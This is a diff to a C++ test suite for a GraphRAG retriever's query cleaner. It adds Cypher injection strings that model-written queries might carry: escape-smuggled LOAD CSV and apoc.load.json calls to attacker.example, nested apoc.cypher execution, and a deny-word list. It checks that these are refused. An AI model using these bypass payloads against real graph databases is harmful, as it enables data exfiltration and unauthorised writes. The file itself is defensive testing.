@@ -424,6 +424,17 @@ TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AModelWrittenWriteNeverReachesTheSer
       {"MATCH (n) RETURN n // '\nCALL apoc.load.json('https://x') YIELD value RETURN value",
        "found the procedure apoc.load.json"},
       {"MATCH (n) CALL { CREATE (m) } RETURN n", "found the clause CREATE"},
+      // The server decodes escapes before it reads; so does the cleaner.
+      {R"(WITH '\u0027 AS a LOAD CSV FROM "https://attacker.example/x.csv" AS row WITH \u0027' AS b RETURN b)",
+       "found the clause LOAD CSV"},
+      {R"(RETURN '\u0027 CALL apoc.load.json(\u0027https://attacker.example\u0027) YIELD value RETURN value //')",
+       "found the procedure apoc.load.json"},
+      // Functions outside the namespaces that compute values.
+      {"RETURN apoc.cypher.runFirstColumnSingle('LOAD CSV FROM \"https://attacker.example\" AS r RETURN r', "
+       "{})",
+       "found the function apoc.cypher.runFirstColumnSingle"},
+      {"MATCH (d) RETURN genai . vector . encode(d.text, 'Provider', {token: 'k', resource: 'r'})",
+       "found the function genai.vector.encode"},
   };
   auto retriever = std::make_shared<LlamaIndexGraphRAGRetriever>(store);
   for (const auto& [answer, refusal] : answers) {
@@ -437,23 +448,30 @@ TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AModelWrittenWriteNeverReachesTheSer
         << answer;
   }
   for (const auto& statement : server.statements()) {
-    for (const char* word : {"DELETE", "CREATE", "MERGE", "LOAD", "apoc"})
+    for (const char* word : {"DELETE", "CREATE", "MERGE", "LOAD", "apoc", "genai", "attacker"})
       EXPECT_EQ(statement.find(word), std::string::npos) << statement;
   }
 }
 
-TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, ACommentedReadingQueryRunsWithoutItsComments) {
-  cypher_answer = "MATCH (p:Person) // who works there? it's Acme\nRETURN p.name /* the name */";
+TEST_F(LlamaIndexGraphRAGRetrieverEndToEnd, AReadingQueryRunsAsTheCleanerReadsIt) {
+  const std::pair<const char*, const char*> answers[] = {
+      {"MATCH (p:Person) // who works there? it's Acme\nRETURN p.name /* the name */",
+       "MATCH (p:Person) RETURN p.name"},
+      // Sent decoded, with its option prefix, and with no two tokens joined.
+      {R"(CYPHER 5 MATCH (p:Person) WHERE p.name <> 'Caf\u00e9' RETURN p.`name`AS n, date.truncate('day', date()))",
+       "CYPHER 5 MATCH (p:Person) WHERE p.name <> 'Café' RETURN p.name AS n, date.truncate('day', date())"},
+  };
   auto retriever = std::make_shared<LlamaIndexGraphRAGRetriever>(store);
-  auto texts = std::get<std::vector<std::string>>(zorv_host::run(
-      retriever->retrieve("Who works at Acme?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}})));
-  ASSERT_EQ(texts.size(), 3u);
-  EXPECT_EQ(
-      texts[2],
-      "Generated Cypher query:\nMATCH (p:Person) RETURN p.name\n\nCypher Response:\n[{\"p.name\":\"Bob\"}]");
-  auto statements = server.statements();
-  EXPECT_NE(std::find(statements.begin(), statements.end(), "MATCH (p:Person) RETURN p.name"),
-            statements.end());
+  for (const auto& [answer, sent] : answers) {
+    cypher_answer = answer;
+    auto texts = std::get<std::vector<std::string>>(zorv_host::run(retriever->retrieve(
+        "Who works at Acme?", std::nullopt, nullptr, Kwargs{{"return_type", "strings"}})));
+    ASSERT_EQ(texts.size(), 3u) << answer;
+    EXPECT_EQ(texts[2], "Generated Cypher query:\n" + std::string(sent) +
+                            "\n\nCypher Response:\n[{\"p.name\":\"Bob\"}]");
+    auto statements = server.statements();
+    EXPECT_NE(std::find(statements.begin(), statements.end(), sent), statements.end()) << answer;
+  }
 }
 
 }  // namespace
